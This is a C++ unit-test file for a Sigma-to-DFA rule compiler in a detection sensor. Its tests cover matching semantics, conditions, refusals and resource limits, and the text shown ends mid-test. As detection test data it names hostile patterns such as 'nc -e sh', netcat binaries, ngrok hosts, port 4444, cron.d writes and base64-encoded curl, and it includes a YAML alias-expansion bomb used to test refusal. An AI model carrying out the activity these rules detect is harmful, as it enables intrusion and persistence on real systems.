// The Sigma compiler: rules compiled into a template matcher file, and the
// file run as the sensor's matcher runs it (the engine's list validation,
// then DfaFindMatchMultipleLargeStrings over the inputs, which the engine
// joins with a unit 0, uncached and through the entry's run cache), so each
// case checks what the sensor will answer.
#include <gtest/gtest.h>

#include <cstring>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <map>
#include <set>
#include <string>
#include <vector>

#include "detect/dfa/dfa_channel_file.h"
#include "detect/dfa/dfa_entry.h"
#include "detect/dfa/dfa_pages.h"
#include "detect/dfa/dfa_run_cache.h"
#include "sim/content/sigma_compiler.h"

namespace {

using Event = std::map<std::string, std::u16string>;

std::string Rule(const std::string &id, const std::string &category, const std::string &detection,
                 const std::string &product = "linux")
{
    return "title: rule " + id + "\nid: " + id +
           "\nlevel: high\ntags: [attack.t1000]\nlogsource:\n  product: " + product + "\n  category: " + category +
           "\ndetection:\n" + detection + "\n";
}

class SigmaCompilerTest : public ::testing::Test {
protected:
    void SetUp() override
    {
        ASSERT_EQ(DfaInterpolationAllocatorInitialize(), 0);
        ASSERT_EQ(DfaPrefilterInitialize(), 0);
    }
    void TearDown() override
    {
        DfaPrefilterUninitialize();
        DfaInterpolationAllocatorUninitialize();
    }

    static qvsim::SigmaOutput Compile(const std::vector<std::string> &documents)
    {
        std::vector<qvsim::SigmaSource> sources;
        for (size_t i = 0; i < documents.size(); ++i) {
            sources.push_back({"rule" + std::to_string(i) + ".yml", documents[i]});
        }
        qvsim::SigmaOutput output;
        std::string error;
        EXPECT_TRUE(qvsim::CompileSigma(sources, qvsim::SigmaOptions(), &output, &error)) << error;
        return output;
    }

    static const qvsim::SigmaCategory &CategoryOf(uint32_t channel)
    {
        for (const qvsim::SigmaCategory &c : qvsim::SigmaCategories()) {
            if (c.Channel == channel) {
                return c;
            }
        }
        ADD_FAILURE() << "no channel " << channel;
        return qvsim::SigmaCategories()[0];
    }

    // The pattern ids the channel's matcher file selects for the event: the
    // file validated and resolved as the matcher takes it, each entry's
    // automaton run over the inputs, each set bit's record read.
    static std::set<uint32_t> Match(const qvsim::SigmaOutput &output, uint32_t channel, const Event &event)
    {
        std::vector<uint8_t> file;
        std::string error;
        EXPECT_TRUE(qvsim::WriteSigmaMatcherFile(output.Entries.at(channel), channel, 0, 1, &file, &error)) << error;
        EXPECT_EQ(FixupAndValidateTemplateDfaList(file.size(), file.data()), 0);
        const qvsim::SigmaCategory &category = CategoryOf(channel);
        std::vector<std::u16string> texts;
        for (const char *input : category.Inputs) {
            auto it = event.find(input);
            texts.push_back(it == event.end() ? u"" : it->second);
        }
        for (const auto &[name, text] : event) {
            EXPECT_NE(std::find(category.Inputs.begin(), category.Inputs.end(), name), category.Inputs.end()) << name;
        }
        std::vector<SIZED_WIDE_BUFFER> buffers;
        for (const std::u16string &t : texts) {
            buffers.push_back({static_cast<ULONG>(2 * t.size()), reinterpret_cast<decltype(SIZED_WIDE_BUFFER::Buffer)>(
                                                                     const_cast<char16_t *>(t.data()))});
        }
        std::vector<const void *> strings;
        for (const SIZED_WIDE_BUFFER &b : buffers) {
            strings.push_back(&b);
        }
        uint64_t list = 0;
        memcpy(&list, file.data() + 20, 8);
        const auto *content = reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(list));
        uint32_t count = 0;
        memcpy(&count, content, 4);
        std::set<uint32_t> patterns;
        for (uint32_t i = 0; i < count; ++i) {
            const uint8_t *entry = content + 4 + 24 * i;
            uint32_t records = 0;
            uint64_t recordSlot = 0, automatonSlot = 0;
            memcpy(&records, entry, 4);
            memcpy(&recordSlot, entry + 4, 8);
            memcpy(&automatonSlot, entry + 16, 8);
            uint32_t size = 0;
            memcpy(&size, entry + 12, 4);
            const auto *header = reinterpret_cast<const DfaHeader *>(static_cast<uintptr_t>(automatonSlot));
            DfaInputStrings in{DfaInputLargeString, DfaInputValid, static_cast<UCHAR>(strings.size()), strings.data()};
            DfaMatchResult r{};
            r.Flags = DfaResultPrepared;
            EXPECT_EQ(DfaFindMatchMultipleLargeStrings(&in, header, &r), 0);
            const uint64_t mask = (r.Flags & DfaResultMatched) != 0 ? r.MatchMask : 0;
            // The matcher runs the entry's cache where it could build one:
            // the same answer.
            const DfaRunCacheHolder cache = DfaRunCacheBuild(header, size);
            if (cache) {
                DfaMatchResult cached{};
                cached.Flags = DfaResultPrepared;
                EXPECT_EQ(DfaFindMatchMultipleLargeStringsCached(&in, cache.get(), &cached), 0);
                EXPECT_EQ((cached.Flags & DfaResultMatched) != 0 ? cached.MatchMask : 0, mask);
            }
            for (uint32_t bit = 0; bit < 64; ++bit) {
                if ((mask >> bit & 1) == 0) {
                    continue;
                }
                EXPECT_LT(bit, records);
                uint32_t first = 0, second = 0;
                const auto *record = reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(recordSlot)) + 12 * bit;
                memcpy(&first, record, 4);
                memcpy(&second, record + 6, 4);
                EXPECT_EQ(first, second);
                patterns.insert(first);
            }
        }
        return patterns;
    }

    // Whether the one rule of `detection` matches the event.
    static bool Matches(const std::string &category, const std::string &detection, const Event &event)
    {
        const qvsim::SigmaOutput output = Compile({Rule("r", category, detection)});
        EXPECT_EQ(output.Rules.size(), 1u)
            << detection
            << (output.Refusals.empty() ? ""
                                        : " refused: " + output.Refusals[0].Reason + " " + output.Refusals[0].Detail);
        if (output.Rules.size() != 1) {
            return false;
        }
        return Match(output, output.Rules[0].Channel, event).count(qvsim::SigmaFirstPatternId) != 0;
    }
};

struct ValueCase {
    const char *What;
    const char *Category;
    const char *Detection; // one selection `s`, condition s
    Event Fields;
    bool Expected;
};

TEST_F(SigmaCompilerTest, ValueSemantics)
{
    const char *pc = "process_creation";
    const char *net = "network_connection";
    const ValueCase cases[] = {
        {"plain: whole field", pc, "{Image: /usr/bin/curl}", {{"Image", u"/usr/bin/curl"}}, true},
        {"plain: not a prefix", pc, "{Image: /usr/bin/curl}", {{"Image", u"/usr/bin/curl2"}}, false},
        {"plain: ASCII folds", pc, "{Image: /usr/bin/curl}", {{"Image", u"/USR/BIN/Curl"}}, true},
        {"plain: other field", pc, "{Image: /usr/bin/curl}", {{"CommandLine", u"/usr/bin/curl"}}, false},
        {"star: any run", pc, "{Image: '*/curl'}", {{"Image", u"/usr/bin/curl"}}, true},
        {"star: then the end", pc, "{Image: '*/curl'}", {{"Image", u"/usr/bin/curlx"}}, false},
        {"question: one", pc, "{Image: '/bin/?sh'}", {{"Image", u"/bin/bsh"}}, true},
        {"question: an astral character", pc, "{Image: '/bin/?'}", {{"Image", u"/bin/\U0001F600"}}, true},
        {"question: not none", pc, "{Image: '/bin/?sh'}", {{"Image", u"/bin/sh"}}, false},
        {"escaped star", pc, "{CommandLine: 'a\\*b'}", {{"CommandLine", u"a*b"}}, true},
        {"escaped star is no wildcard", pc, "{CommandLine: 'a\\*b'}", {{"CommandLine", u"axb"}}, false},
        {"escaped question", pc, "{CommandLine: 'a\\?b'}", {{"CommandLine", u"a?b"}}, true},
        {"escaped question is no wildcard", pc, "{CommandLine: 'a\\?b'}", {{"CommandLine", u"axb"}}, false},
        {"escaped backslash", pc, "{CommandLine: 'a\\\\*'}", {{"CommandLine", u"a\\xyz"}}, true},
        {"lone backslash is itself", pc, "{CommandLine: 'a\\b'}", {{"CommandLine", u"a\\b"}}, true},
        {"non-ASCII compares exactly", pc, "{CommandLine: 'caf\xc3\x89'}", {{"CommandLine", u"caf\u00e9"}}, false},
        {"non-ASCII itself", pc, "{CommandLine: 'caf\xc3\x89'}", {{"CommandLine", u"CAF\u00c9"}}, true},
        {"cased: exact", pc, "{Image|cased: /usr/bin/Curl}", {{"Image", u"/usr/bin/Curl"}}, true},
        {"cased: no folding", pc, "{Image|cased: /usr/bin/Curl}", {{"Image", u"/usr/bin/curl"}}, false},
        {"contains", pc, "{CommandLine|contains: wget}", {{"CommandLine", u"sh -c WGET x"}}, true},
        {"contains: absent", pc, "{CommandLine|contains: wget}", {{"CommandLine", u"sh -c curl"}}, false},
        {"startswith", pc, "{CommandLine|startswith: sudo}", {{"CommandLine", u"sudo ls"}}, true},
        {"startswith: not inside", pc, "{CommandLine|startswith: sudo}", {{"CommandLine", u"x sudo"}}, false},
        {"endswith", pc, "{Image|endswith: /nc}", {{"Image", u"/usr/bin/nc"}}, true},
        {"endswith: not before the end", pc, "{Image|endswith: /nc}", {{"Image", u"/usr/bin/ncat"}}, false},
        {"list is an OR", pc, "{Image|endswith: [/a, /b]}", {{"Image", u"/x/b"}}, true},
        {"all: every value", pc, "{CommandLine|contains|all: [-x, -y]}", {{"CommandLine", u"t -y -x"}}, true},
        {"all: one missing", pc, "{CommandLine|contains|all: [-x, -y]}", {{"CommandLine", u"t -x"}}, false},
        {"re: searches", pc, "{CommandLine|re: '-[FT]\\s'}", {{"CommandLine", u"ls -F x"}}, true},
        {"re: case-sensitive", pc, "{CommandLine|re: '-[FT]\\s'}", {{"CommandLine", u"ls -f x"}}, false},
        {"re|i folds", pc, "{CommandLine|re|i: '-[FT]\\s'}", {{"CommandLine", u"ls -f x"}}, true},
        {"re: ^ at the field's start", pc, "{CommandLine|re: '^ls'}", {{"CommandLine", u"ls -l"}}, true},
        {"re: ^ not inside", pc, "{CommandLine|re: '^ls'}", {{"CommandLine", u"xls"}}, false},
        {"re: $ at the field's end", pc, "{Image|re: 'sh$'}", {{"Image", u"/bin/sh"}, {"CommandLine", u"x"}}, true},
        {"re: dot stops at a newline", pc, "{CommandLine|re: 'a.b'}", {{"CommandLine", u"a\nb"}}, false},
        {"re|s: dot takes a newline", pc, "{CommandLine|re|s: 'a.b'}", {{"CommandLine", u"a\nb"}}, true},
        {"windash: slash", pc, "{CommandLine|windash|contains: ' -enc '}", {{"CommandLine", u"x /enc y"}}, true},
        {"windash: en dash", pc, "{CommandLine|windash|contains: ' -enc '}", {{"CommandLine", u"x \u2013enc y"}}, true},
        {"windash: horizontal bar",
         pc,
         "{CommandLine|windash|contains: ' -enc '}",
         {{"CommandLine", u"x \u2015enc y"}},
         true},
        {"windash: the dash itself",
         pc,
         "{CommandLine|windash|contains: ' -enc '}",
         {{"CommandLine", u"x -enc y"}},
         true},
        {"windash: other characters",
         pc,
         "{CommandLine|windash|contains: ' -enc '}",
         {{"CommandLine", u"x +enc y"}},
         false},
        {"windash: only a word's lead", pc, "{CommandLine|windash: 'a-b'}", {{"CommandLine", u"a/b"}}, false},
        {"windash: the value's start", pc, "{CommandLine|windash: '-x'}", {{"CommandLine", u"/x"}}, true},
        {"base64", pc, "{CommandLine|base64|contains: curl}", {{"CommandLine", u"echo Y3VybA== | base64 -d"}}, true},
        {"base64: other text", pc, "{CommandLine|base64|contains: curl}", {{"CommandLine", u"echo d2dldA=="}}, false},
        {"base64offset: offset 0",
         pc,
         "{CommandLine|base64offset|contains: 'curl '}",
         {{"CommandLine", u"x Y3VybCBodHRwOi8vZQ== y"}},
         true},
        {"base64offset: offset 1",
         pc,
         "{CommandLine|base64offset|contains: 'curl '}",
         {{"CommandLine", u"x YWN1cmwgaHR0cDovL2U= y"}},
         true},
        {"base64offset: offset 2",
         pc,
         "{CommandLine|base64offset|contains: 'curl '}",
         {{"CommandLine", u"x YWJjdXJsIGh0dHA6Ly9l y"}},
         true},
        {"base64offset: other text",
         pc,
         "{CommandLine|base64offset|contains: 'curl '}",
         {{"CommandLine", u"x d2dldCBodHRwOi8vZQ== y"}},
         false},
        {"cidr v4 /8", net, "{DestinationIp|cidr: 10.0.0.0/8}", {{"DestinationIp", u"10.1.2.3"}}, true},
        {"cidr v4 /8 outside", net, "{DestinationIp|cidr: 10.0.0.0/8}", {{"DestinationIp", u"100.1.2.3"}}, false},
        {"cidr v4 /12 top", net, "{DestinationIp|cidr: 172.16.0.0/12}", {{"DestinationIp", u"172.31.255.255"}}, true},
        {"cidr v4 /12 above", net, "{DestinationIp|cidr: 172.16.0.0/12}", {{"DestinationIp", u"172.32.0.1"}}, false},
        {"cidr v4 /12 below", net, "{DestinationIp|cidr: 172.16.0.0/12}", {{"DestinationIp", u"172.15.0.1"}}, false},
        {"cidr v4 /25", net, "{DestinationIp|cidr: 192.168.1.128/25}", {{"DestinationIp", u"192.168.1.200"}}, true},
        {"cidr v4 /25 lower half",
         net,
         "{DestinationIp|cidr: 192.168.1.128/25}",
         {{"DestinationIp", u"192.168.1.127"}},
         false},
        {"cidr v4 /32", net, "{DestinationIp|cidr: 127.0.0.1/32}", {{"DestinationIp", u"127.0.0.1"}}, true},
        {"cidr v4 against v6 text",
         net,
         "{DestinationIp|cidr: 0.0.0.0/0}",
         {{"DestinationIp", u"0000:0000:0000:0000:0000:0000:0000:0001"}},
         false},
        {"cidr v6 /10",
         net,
         "{DestinationIp|cidr: 'fe80::/10'}",
         {{"DestinationIp", u"febf:0000:0000:0000:0000:0000:0000:0001"}},
         true},
        {"cidr v6 /10 outside",
         net,
         "{DestinationIp|cidr: 'fe80::/10'}",
         {{"DestinationIp", u"fec0:0000:0000:0000:0000:0000:0000:0001"}},
         false},
        {"cidr v6 /128",
         net,
         "{DestinationIp|cidr: '::1/128'}",
         {{"DestinationIp", u"0000:0000:0000:0000:0000:0000:0000:0001"}},
         true},
        {"cidr v6 /7",
         net,
         "{DestinationIp|cidr: 'fc00::/7'}",
         {{"DestinationIp", u"fd12:3456:0000:0000:0000:0000:0000:0001"}},
         true},
        {"cidr v6 against v4 text", net, "{DestinationIp|cidr: '::/0'}", {{"DestinationIp", u"10.0.0.1"}}, false},
        {"exists true: text", pc, "{CurrentDirectory|exists: true}", {{"CurrentDirectory", u"/tmp"}}, true},
        {"exists true: empty", pc, "{CurrentDirectory|exists: true}", {}, false},
        {"exists false: empty", pc, "{CurrentDirectory|exists: false}", {}, true},
        {"exists false: text", pc, "{CurrentDirectory|exists: false}", {{"CurrentDirectory", u"/"}}, false},
        {"lt: below", pc, "{ProcessId|lt: 100}", {{"ProcessId", u"99"}}, true},
        {"lt: equal", pc, "{ProcessId|lt: 100}", {{"ProcessId", u"100"}}, false},
        {"lt: zero", pc, "{ProcessId|lt: 100}", {{"ProcessId", u"0"}}, true},
        {"lt: leading zeros", pc, "{ProcessId|lt: 100}", {{"ProcessId", u"0099"}}, true},
        {"lt: no number", pc, "{ProcessId|lt: 100}", {{"ProcessId", u"9a"}}, false},
        {"lt: empty", pc, "{ProcessId|lt: 100}", {}, false},
        {"lt 0: nothing", pc, "{ProcessId|lt: 0}", {{"ProcessId", u"0"}}, false},
        {"lte: equal", pc, "{ProcessId|lte: 100}", {{"ProcessId", u"100"}}, true},
        {"lte: above", pc, "{ProcessId|lte: 100}", {{"ProcessId", u"101"}}, false},
        {"gt: above, longer", pc, "{ProcessId|gt: 100}", {{"ProcessId", u"1000"}}, true},
        {"gt: equal", pc, "{ProcessId|gt: 100}", {{"ProcessId", u"100"}}, false},
        {"gt: shorter", pc, "{ProcessId|gt: 100}", {{"ProcessId", u"99"}}, false},
        {"gt 0: zero", pc, "{ProcessId|gt: 0}", {{"ProcessId", u"0"}}, false},
        {"gte: equal", pc, "{ProcessId|gte: 28470}", {{"ProcessId", u"28470"}}, true},
        {"gte: below", pc, "{ProcessId|gte: 28470}", {{"ProcessId", u"28469"}}, false},
        {"null: empty", pc, "{ParentProcessId: null}", {}, true},
        {"null: a number", pc, "{ParentProcessId: null}", {{"ParentProcessId", u"1"}}, false},
        {"number as text", net, "{DestinationPort: 443}", {{"DestinationPort", u"443"}}, true},
        {"number as text: no prefix", net, "{DestinationPort: 443}", {{"DestinationPort", u"4430"}}, false},
        {"boolean as text", net, "{Initiated: true}", {{"Initiated", u"true"}}, true},
        {"User root is uid 0", pc, "{User: root}", {{"User", u"0"}}, true},
        {"User root: another uid", pc, "{User: root}", {{"User", u"1000"}}, false},
        {"User as a decimal uid", pc, "{User|gte: 1000}", {{"User", u"1000"}}, true},
        {"User as a decimal uid: below", pc, "{User|gte: 1000}", {{"User", u"999"}}, false},
        {"empty value: empty field", pc, "{CurrentDirectory: ''}", {}, true},
    };
    for (const ValueCase &c : cases) {
        const std::string detection = std::string("  s: ") + c.Detection + "\n  condition: s";
        EXPECT_EQ(Matches(c.Category, detection, c.Fields), c.Expected) << c.What << ": " << c.Detection;
    }
}

TEST_F(SigmaCompilerTest, KeywordsSearchEveryInput)
{
    const std::string detection = "  keywords: [evilthing, 'x*y']\n  condition: keywords";
    EXPECT_TRUE(Matches("process_creation", detection, {{"CommandLine", u"run EVILTHING now"}}));
    EXPECT_TRUE(Matches("process_creation", detection, {{"ParentImage", u"/tmp/evilthing"}}));
    EXPECT_TRUE(Matches("process_creation", detection, {{"CurrentDirectory", u"/x/abc/y"}}));
    EXPECT_FALSE(Matches("process_creation", detection, {{"Image", u"/bin/true"}}));
}

struct ConditionCase {
    const char *Condition;
    Event Fields;
    bool Expected;
};

TEST_F(SigmaCompilerTest, ConditionForms)
{
    // sel_a: Image ends with /a; sel_b: CommandLine holds bb; filter: the
    // parent is /p; _hidden: the directory is /h.
    const std::string selections = "  sel_a: {Image|endswith: /a}\n  sel_b: {CommandLine|contains: bb}\n"
                                   "  filter: {ParentImage: /p}\n  _hidden: {CurrentDirectory: /h}\n";
    const Event a = {{"Image", u"/x/a"}};
    const Event ab = {{"Image", u"/x/a"}, {"CommandLine", u"abbc"}};
    const Event abp = {{"Image", u"/x/a"}, {"CommandLine", u"abbc"}, {"ParentImage", u"/p"}};
    const Event b = {{"CommandLine", u"bb"}};
    const Event p = {{"ParentImage", u"/p"}};
    const Event h = {{"CurrentDirectory", u"/h"}};
    const Event none = {{"Image", u"/x/c"}};
    const ConditionCase cases[] = {
        {"sel_a", a, true},
        {"sel_a", b, false},
        {"sel_a and sel_b", ab, true},
        {"sel_a and sel_b", a, false},
        {"sel_a or sel_b", b, true},
        {"sel_a or sel_b", none, false},
        {"not sel_a", none, true},
        {"not sel_a", a, false},
        {"not not sel_a", a, true},
        {"sel_a and not filter", ab, true},
        {"sel_a and not filter", abp, false},
        {"sel_b or sel_a and filter", b, true},
        {"sel_b or sel_a and filter", a, false},
        {"(sel_b or sel_a) and filter", abp, true},
        {"(sel_b or sel_a) and filter", ab, false},
        {"1 of sel_*", b, true},
        {"1 of sel_*", p, false},
        {"all of sel_*", ab, true},
        {"all of sel_*", a, false},
        {"1 of them", p, true},
        {"1 of them", h, false},
        {"all of them", abp, true},
        {"_hidden", h, true},
        {"1 of _*", h, true},
        {"all of sel_* and not 1 of filter*", abp, false},
        {"all of sel_* and not 1 of filter*", ab, true},
    };
    for (const ConditionCase &c : cases) {
        const std::string detection = selections + "  condition: " + c.Condition;
        EXPECT_EQ(Matches("process_creation", detection, c.Fields), c.Expected) << c.Condition;
    }
}

TEST_F(SigmaCompilerTest, RulesShareAnAutomatonWithTheirOwnBits)
{
    // Ids sorted as text give the pattern ids; the three share one entry.
    const qvsim::SigmaOutput output = Compile({
        Rule("c-rule", "process_creation", "  s: {Image|endswith: /nc}\n  condition: s"),
        Rule("a-rule", "process_creation", "  s: {CommandLine|contains: ' -e '}\n  condition: s"),
        Rule("b-rule", "process_creation", "  s: {Image|endswith: /nc}\n  f: {User: root}\n  condition: s and not f"),
        Rule("d-rule", "file_event", "  s: {TargetFilename|startswith: /etc/cron.d/}\n  condition: s"),
    });
    ASSERT_EQ(output.Rules.size(), 4u);
    EXPECT_EQ(output.Rules[0].Id, "a-rule");
    EXPECT_EQ(output.Rules[0].Pattern, 60001u);
    EXPECT_EQ(output.Rules[2].Id, "c-rule");
    EXPECT_EQ(output.Rules[3].Pattern, 60004u);
    EXPECT_EQ(output.Rules[3].Channel, 1726u);
    ASSERT_EQ(output.Entries.at(1725).size(), 1u);
    EXPECT_EQ(output.Entries.at(1725)[0].Patterns, (std::vector<uint32_t>{60001, 60002, 60003}));
    EXPECT_EQ(Match(output, 1725, {{"Image", u"/bin/nc"}, {"CommandLine", u"nc -e sh"}, {"User", u"1000"}}),
              (std::set<uint32_t>{60001, 60002, 60003}));
    EXPECT_EQ(Match(output, 1725, {{"Image", u"/bin/nc"}, {"User", u"0"}}), (std::set<uint32_t>{60003}));
    EXPECT_EQ(Match(output, 1725, {{"CommandLine", u"x -e y"}}), (std::set<uint32_t>{60001}));
    EXPECT_EQ(Match(output, 1725, {{"Image", u"/bin/ls"}}), (std::set<uint32_t>{}));
    EXPECT_EQ(Match(output, 1726, {{"TargetFilename", u"/etc/cron.d/x"}}), (std::set<uint32_t>{60004}));
    EXPECT_TRUE(output.Entries.at(1727).empty());
}

TEST_F(SigmaCompilerTest, SixtyFiveRulesTakeTwoEntries)
{
    std::vector<std::string> rules;
    for (int i = 0; i < 65; ++i) {
        char id[8];
        snprintf(id, sizeof(id), "r%02d", i);
        rules.push_back(
            Rule(id, "process_creation", "  s: {Image: /bin/tool" + std::to_string(i) + "}\n  condition: s"));
    }
    const qvsim::SigmaOutput output = Compile(rules);
    ASSERT_EQ(output.Rules.size(), 65u);
    ASSERT_EQ(output.Entries.at(1725).size(), 2u);
    EXPECT_EQ(output.Entries.at(1725)[0].Patterns.size(), 64u);
    EXPECT_EQ(Match(output, 1725, {{"Image", u"/bin/tool64"}}), (std::set<uint32_t>{60065}));
    EXPECT_EQ(Match(output, 1725, {{"Image", u"/bin/tool7"}}), (std::set<uint32_t>{60008}));
}

TEST_F(SigmaCompilerTest, HostnameRulesTakeTheTlsChannel)
{
    const qvsim::SigmaOutput output = Compile({
        Rule("h", "network_connection",
             "  s: {DestinationHostname|endswith: .ngrok.io, Initiated: 'true'}\n"
             "  condition: s"),
        Rule("i", "network_connection", "  s: {DestinationPort: 4444}\n  condition: s"),
    });
    ASSERT_EQ(output.Rules.size(), 2u);
    EXPECT_EQ(output.Rules[0].Channel, 1730u);
    EXPECT_EQ(output.Rules[1].Channel, 1729u);
    EXPECT_EQ(Match(output, 1730, {{"DestinationHostname", u"a.NGROK.io"}, {"Initiated", u"true"}}),
              (std::set<uint32_t>{60001}));
    EXPECT_EQ(Match(output, 1729, {{"DestinationPort", u"4444"}, {"Initiated", u"false"}}),
              (std::set<uint32_t>{60002}));
}

struct RefusalCase {
    const char *Reason;
    std::string Document;
};

TEST_F(SigmaCompilerTest, RefusalsNameTheirReason)
{
    const std::string pc = "process_creation";
    const RefusalCase cases[] = {
        {"logsource", Rule("x", pc, "  s: {Image: /a}\n  condition: s", "windows")},
        {"logsource", Rule("x", "driver_load", "  s: {Image: /a}\n  condition: s")},
        {"field LogonId", Rule("x", pc, "  s: {LogonId: 0}\n  condition: s")},
        {"field SourceIp",
         Rule("x", "network_connection", "  s: {DestinationHostname: a.b, SourceIp: 10.0.0.1}\n  condition: s")},
        {"user name", Rule("x", pc, "  s: {User: alice}\n  condition: s")},
        {"fieldref", Rule("x", pc, "  s: {Image|fieldref: ParentImage}\n  condition: s")},
        {"modifier m", Rule("x", pc, "  s: {CommandLine|re|m: '^a'}\n  condition: s")},
        {"modifier wide", Rule("x", pc, "  s: {CommandLine|wide|base64: a}\n  condition: s")},
        {"modifier combination", Rule("x", pc, "  s: {CommandLine|re|contains: a}\n  condition: s")},
        {"regex", Rule("x", pc, "  s: {CommandLine|re: 'a(?=b)'}\n  condition: s")},
        {"regex", Rule("x", pc, "  s: {CommandLine|re: '\\bword\\b'}\n  condition: s")},
        {"aggregation", Rule("x", pc, "  s: {Image: /a}\n  condition: s | count() > 5")},
        {"aggregation", Rule("x", pc, "  s: {Image: /a}\n  condition: s near t")},
        {"timeframe", Rule("x", pc, "  s: {Image: /a}\n  timeframe: 5m\n  condition: s")},
        {"condition", Rule("x", pc, "  s: {Image: /a}\n  condition: s and t")},
        {"condition", Rule("x", pc, "  s: {Image: /a}\n  condition: 1 of u*")},
        {"condition", Rule("x", pc, "  s: {Image: /a}\n  condition: (s")},
        {"value", Rule("x", pc, "  s: {ProcessId|lt: ten}\n  condition: s")},
        {"value", Rule("x", pc, "  s: {CommandLine|base64: 'a*'}\n  condition: s")},
        {"value", Rule("x", "network_connection", "  s: {DestinationIp|cidr: 10.0.0.0/33}\n  condition: s")},
        {"id", "title: t\nlogsource: {product: linux, category: process_creation}\n"
               "detection: {s: {Image: /a}, condition: s}\n"},
    };
    for (const RefusalCase &c : cases) {
        const qvsim::SigmaOutput output = Compile({c.Document});
        EXPECT_TRUE(output.Rules.empty()) << c.Reason;
        ASSERT_EQ(output.Refusals.size(), 1u) << c.Reason;
        EXPECT_EQ(output.Refusals[0].Reason, c.Reason) << c.Document << "\n" << output.Refusals[0].Detail;
        EXPECT_EQ(output.Refusals[0].File, "rule0.yml");
    }
    // A second rule of the same id is refused, the first kept.
    const std::string rule = Rule("same", pc, "  s: {Image: /a}\n  condition: s");
    const qvsim::SigmaOutput twice = Compile({rule, rule});
    ASSERT_EQ(twice.Refusals.size(), 1u);
    EXPECT_EQ(twice.Refusals[0].Reason, "duplicate id");
    EXPECT_EQ(twice.Rules.size(), 1u);
}

struct SizeCase {
    const char *What;
    std::string Detection;
    const char *Detail; // a part of the refusal's detail
};

// Anchors make a small text a large or endless rule: each limit refuses
// the rule with its reason before any walk of the detection follows it.
TEST_F(SigmaCompilerTest, RulesPastTheSizeLimitsAreRefused)
{
    const std::string pc = "process_creation";
    std::string laughs; // each list holds the one before it twice: 2^21 values
    for (int i = 0; i <= 20; ++i) {
        const std::string item = i == 0 ? "/a" : "*l" + std::to_string(i - 1);
        laughs += "  _l" + std::to_string(i) + ": &l" + std::to_string(i) + " [" + item + ", " + item + "]\n";
    }
    std::string deep = "/a";
    for (int i = 0; i < 70; ++i) {
        deep = "[" + deep + "]";
    }
    std::string texts = "  _v: &v " + std::string(1100, 'a') + "\n  s: {CommandLine|contains: [";
    for (int i = 0; i < 1000; ++i) {
        texts += i == 0 ? "*v" : ", *v";
    }
    texts += "]}\n  condition: s";
    const SizeCase cases[] = {
        {"an alias inside its own anchor", "  s: &s {Image: [*s]}\n  condition: s", "nested deeper than 64"},
        {"an anchor under its own key", "  s: &s\n    Image: *s\n  condition: s", "nested deeper than 64"},
        {"doubling aliases", laughs + "  s: {Image: *l20}\n  condition: s", "more than 100000 nodes"},
        {"deep nesting", "  _d: " + deep + "\n  s: {Image: /a}\n  condition: s", "nested deeper than 64"},
        {"a long text aliased", texts, "more than 1048576 bytes of text"},
    };
    for (const SizeCase &c : cases) {
        const qvsim::SigmaOutput output = Compile({Rule("x", pc, c.Detection)});
        EXPECT_TRUE(output.Rules.empty()) << c.What;
        ASSERT_EQ(output.Refusals.size(), 1u) << c.What;
        EXPECT_EQ(output.Refusals[0].Reason, "rule size") << c.What;
        EXPECT_NE(output.Refusals[0].Detail.find(c.Detail), std::string::npos)
            << c.What << ": " << output.Refusals[0].Detail;
    }
    // An anchor's values used again in a second selection stay a rule.
    EXPECT_TRUE(Matches(pc,
                        "  a: {Image|endswith: &tools [/nc, /ncat]}\n  b: {ParentImage|endswith: *tools}\n"
                        "  condition: a and b",
                        {{"Image", u"/usr/bin/ncat"}, {"ParentImage", u"/bin/nc"}}));
}

struct YamlErrorCase {
    const char *What;
    std::string Text;
    const char *Line; // ":N:"
};

TEST_F(SigmaCompilerTest, YamlErrorNamesFileAndLine)
{
    const YamlErrorCase cases[] = {
        {"an open flow list", "title: t\ndetection:\n  s: [a, b\n  condition: s\n", ":4:"},
        // yaml-cpp neither takes nor refuses these, and its LoadAll would
        // gather empty documents until memory runs out.
        {"a comma as the document", ",\n", ":1:"},
        {"a comma as a later document", Rule("x", "process_creation", "  s: {Image: /a}\n  condition: s") + "---\n,",
         ":12:"},
    };
    for (const YamlErrorCase &c : cases) {
        qvsim::SigmaOutput output;
        std::string error;
        EXPECT_FALSE(qvsim::CompileSigma({{"bad.yml", c.Text}}, qvsim::SigmaOptions(), &output, &error)) << c.What;
        EXPECT_EQ(error.rfind("bad.yml:", 0), 0u) << c.What << ": " << error;
        EXPECT_NE(error.find(c.Line), std::string::npos) << c.What << ": " << error;
    }
}

TEST_F(SigmaCompilerTest, ChannelTwentyOneAddsEachRulesTag)
{
    const qvsim::SigmaOutput output = Compile({Rule("a", "process_creation", "  s: {Image: /a}\n  condition: s")});
    std::vector<qv::content::DynamicPatternEntrySpec> base;
    std::string error;
    ASSERT_TRUE(qvsim::ParseDynamicPatternSource("pattern 4101 0x10A000001005 # a comment\n", &base, &error)) << error;
    std::vector<uint8_t> file = qvsim::WriteSigmaDynamicPatterns(base, output.Rules, 0, 1);
    ASSERT_EQ(FixupDynpChannelFile(file.size(), file.data()), 0);
    uint64_t content = 0;
    memcpy(&content, file.data() + 20, 8);
    const auto *data = reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(content));
    uint32_t count = 0;
    uint64_t entries = 0;
    memcpy(&count, data, 4);
    memcpy(&entries, data + 4, 8);
    ASSERT_EQ(count, 2u);
    const auto *second = reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(entries)) + 18;
    uint32_t pattern = 0;
    uint16_t tags = 0;
    uint64_t values = 0, tag = 0;
    memcpy(&pattern, second, 4);
    memcpy(&tags, second + 8, 2);
    memcpy(&values, second + 10, 8);
    EXPECT_EQ(pattern, 60001u);
    ASSERT_EQ(tags, 1u);
    uint64_t tagData = 0;
    memcpy(&tagData, reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(values)) + 4, 8);
    memcpy(&tag, reinterpret_cast<const uint8_t *>(static_cast<uintptr_t>(tagData)), 8);
    EXPECT_EQ(tag, 0x10A000000000ull | 60001);
}

struct StarterCase {
    const char *Id;
    uint32_t Channel;
    Event Fields;
    bool Expected;
};

// The pack's own rules (the test set beside them, t_*, is the
// differential's): each compiles, and flags the event it is written for.
TEST_F(SigmaCompilerTest, PackStarterRulesFlagTheirEvents)
{
    std::vector<qvsim::SigmaSource> sources;
    for (const auto &entry : std::filesystem::directory_iterator(QV_SIGMA_RULES_SOURCE)) {
